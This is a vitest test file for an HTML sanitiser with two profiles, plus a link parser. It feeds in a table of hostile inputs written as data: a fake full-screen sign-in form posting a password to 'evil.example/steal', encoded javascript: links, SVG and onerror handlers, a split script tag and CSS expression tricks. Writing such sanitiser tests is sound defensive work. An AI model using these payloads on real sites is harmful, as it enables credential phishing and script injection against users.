/*
 * Runs a table of hostile and ordinary HTML through both sanitiser profiles and compares the exact
 * output strings, then checks which link addresses readLink accepts. The same table is used a
 * second time to prove that the two profiles fit together: what the editor profile lets through
 * must pass the shown profile unchanged. A new row therefore needs an expected result for each
 * profile and is covered by both tests.
 */
import { describe, expect, it } from 'vitest'
import { readLink, sanitizeEditorHtml, sanitizeShownHtml } from './index'

/**
 * Of the box's style only width and height are in the style grammar, so position, top, left,
 * z-index and background go, and the two survivors are rejoined with "; ". The form is dropped
 * with its contents. The editor profile has no div, so nothing at all is left there.
 */
const FAKE_SIGN_IN =
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff">' +
  '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input type="password" name="pw">' +
  '<button>登录</button></form></div>'
/**
 * Each declaration here passes the shown profile, and filterStyle then returns the style text as
 * it was, so input and output can be the same string. The editor profile allows text-align alone:
 * the heading keeps its style and the picture loses its own.
 */
const FORMATTED =
  '<h2 style="text-align:center">标题</h2><p><strong>粗</strong>与<em>斜</em>,<u>线</u></p><ul><li>一</li><li>二</li></ul>' +
  '<ol><li>甲</li></ol><p><img style="max-width:100%;height:auto" src="https://oss.example.com/a.jpg"></p>'
/**
 * The editor profile allows no table tags. Most are unwrapped and leave their text, but DOMPurify
 * by default drops thead together with its contents, so the header text goes and only the body
 * cell's text remains.
 */
const TABLE = '<table><thead><tr><th>名</th></tr></thead><tbody><tr><td colspan="2">值</td></tr></tbody></table>'

// [what, hostile or ordinary HTML, what the shown profile keeps, what the editor profile keeps]
const CASES: [string, string, string, string][] = [
  ['style elements go with their rules', '<style>body{background:red}</style><p>a</p>', '<p>a</p>', '<p>a</p>'],
  ['a fixed full-screen sign-in form: form, inputs, button and text go; the box stays in the flow', FAKE_SIGN_IN, '<div style="width:100%; height:100%"></div>', ''],
  ['selects, text areas and loose inputs', '<select><option>一</option></select><textarea>t</textarea><input value="v">', '', ''],
  ['frames, media, plug-ins, links to sheets, meta and base', '<iframe src="https://x"></iframe><object data="x">o</object><embed src="x"><video src="x">v</video><audio src="y">a</audio><link rel="stylesheet" href="https://x"><meta http-equiv="refresh" content="0;url=https://x"><base href="https://x/"><math><mi>x</mi></math>', '', ''],
  ['negative margins, alone or in a shorthand', '<p style="margin-top:-200px;color:red">x</p><p style="margin: 0 -10px">y</p>', '<p style="color:red">x</p><p>y</p>', '<p>x</p><p>y</p>'],
  ['url() in any property', '<p style="background:url(https://x/t.png)">x</p><p style="background-color: url(x)">y</p>', '<p>x</p><p>y</p>', '<p>x</p><p>y</p>'],
  ['!important, var(), expression(), escapes and comments', '<p style="color: red !important">a</p><p style="color: var(--x)">b</p><p style="width: expression(alert(1))">c</p><p style="color:r\\65 d">d</p><p style="color:/**/red">e</p>', '<p>a</p><p>b</p><p>c</p><p>d</p><p>e</p>', '<p>a</p><p>b</p><p>c</p><p>d</p><p>e</p>'],
  ['javascript: links in any case or encoding lose their address', '<a href="javascript:alert(1)">a</a><a href="JaVaScRiPt:alert(1)">b</a><a href="jav&#x09;ascript:alert(1)">c</a><a href="&#106;avascript:alert(1)">d</a>', '<a>a</a><a>b</a><a>c</a><a>d</a>', 'abcd'],
  ['data: links and pictures, javascript: pictures', '<a href="data:text/html,<script>alert(1)</script>">a</a><img src="data:image/png;base64,AAAA"><img src="javascript:alert(1)"><img src="//x/y.png"><img src="/\\x/y.png"><img>', '<a>a</a>', 'a'],
  ['relative, "#", mailto: and digitless tel: links lose their address; web and phone links keep it', '<a href="https://shop.example.com/a?b=1" target="_blank">外链</a><a href="tel:400-000-0000">电话</a><a href="/pages/x">r</a><a href="#top">h</a><a href="mailto:a@b.c">m</a><a href="tel:abc">t</a>', '<a href="https://shop.example.com/a?b=1">外链</a><a href="tel:400-000-0000">电话</a><a>r</a><a>h</a><a>m</a><a>t</a>', '外链电话rhmt'],
  ['SVG with script or handlers', '<svg><script>alert(1)</script><circle r="5"/></svg><svg onload="alert(1)"><a xlink:href="javascript:alert(1)">x</a></svg><p>t</p>', '<p>t</p>', '<p>t</p>'],
  ['scripts and handlers in any case', '<SCRIPT>alert(1)</SCRIPT><ImG SrC="https://x/a.png" OnErRoR="alert(1)"><p onclick="steal()">a</p>', '<img src="https://x/a.png"><p>a</p>', '<img src="https://x/a.png"><p>a</p>'],
  ['a script split across tags leaves text only', '<<script>script>alert(1)<</script>/script>', '&lt;/script&gt;', '&lt;/script&gt;'],
  ['misnested tags are closed in place', '<p><b>bold<i>both</p></b>tail', '<p><b>bold<i>both</i></b></p><i>tail</i>', '<p><b>bold<i>both</i></b></p><i>tail</i>'],
  ['data, aria, id and class attributes', '<p id="app" class="kit-page" data-x="1" aria-hidden="true" name="n">a</p>', '<p>a</p>', '<p>a</p>'],
  ['headings, bold, lists, centred text and a fitted picture', FORMATTED, FORMATTED, FORMATTED.replace(' style="max-width:100%;height:auto"', '')],
  ['a table', TABLE, TABLE, '值'],
  ['colours, sizes and spacing within the grammar', '<p style="color:#ff0000;font-size:16px;line-height:1.5">a</p><p style="color: rgb(1, 2, 3); background-color: red; padding: 0 8px; margin: 0 auto; font-weight: bold">b</p><div style="width:50%;max-width:20rem;height:auto">c</div>', '<p style="color:#ff0000;font-size:16px;line-height:1.5">a</p><p style="color: rgb(1, 2, 3); background-color: red; padding: 0 8px; margin: 0 auto; font-weight: bold">b</p><div style="width:50%;max-width:20rem;height:auto">c</div>', '<p>a</p><p>b</p>c'],
  ['only alignment in the editor', '<p style="text-align: right; font-style: italic">a</p>', '<p style="text-align: right; font-style: italic">a</p>', '<p style="text-align: right">a</p>'],
  ['pictures on this site', '<img src="/oss/pic/coupon/editor/1.jpg">', '<img src="/oss/pic/coupon/editor/1.jpg">', '<img src="/oss/pic/coupon/editor/1.jpg">'],
  ['empty stays empty', '', '', ''],
]

describe('outside HTML', () => {
  it.each(CASES)('%s', (_, html, shown, editor) => {
    // The comparison is by exact string, so spacing inside a style counts: a fully accepted style
    // keeps its own spacing, while a partly accepted one is rebuilt. For example
    // "margin-top:-200px;color:red" comes out as "color:red".
    expect(sanitizeShownHtml(html)).toBe(shown)
    // Tags outside the editor's list usually lose only the tag, so the row of four javascript:
    // links leaves "abcd".
    expect(sanitizeEditorHtml(html)).toBe(editor)
  })

  // This holds only while the editor's tags, attributes and styles stay a subset of the shown
  // ones. Allowing something in the editor profile alone breaks it as soon as a row uses it.
  it('whatever the editor keeps shows unchanged', () => {
    for (const [what, html] of CASES) {
      // For instance "text-align: right; font-style: italic" is cut to "text-align: right" here,
      // and the second pass finds nothing more to remove.
      const edited = sanitizeEditorHtml(html)
      // The loop runs inside one test, so the row's title is passed as the message to tell which
      // row failed.
      expect(sanitizeShownHtml(edited), what).toBe(edited)
    }
  })
})

describe('where a link of shown HTML leads', () => {
  // The tel: prefix is cut off in any case and the rest is decoded, so "TEL:%2B86%20138" gives
  // "+86 138". "%E0%A4%A" is a broken escape: decoding throws and the answer is null.
  it.each<[string, ReturnType<typeof readLink>]>([
    ['https://shop.example.com/a?b=1', { kind: 'web', url: 'https://shop.example.com/a?b=1' }],
    [' HTTP://Shop.Example.com', { kind: 'web', url: 'http://shop.example.com/' }],
    ['tel:400-000-0000', { kind: 'tel', number: '400-000-0000' }],
    ['TEL:%2B86%20138', { kind: 'tel', number: '+86 138' }],
    ['tel:%E0%A4%A', null],
    ['tel:', null],
    ['/pages/x', null],
    ['#top', null],
    ['//evil.example/x', null],
    ['javascript:alert(1)', null],
    ['mailto:a@b.c', null],
  ])('%s', (href, target) => {
    // Web addresses come back as the URL parser writes them, with spaces trimmed, scheme and host
    // in lower case and a "/" for an empty path.
    expect(readLink(href)).toEqual(target)
  })
})
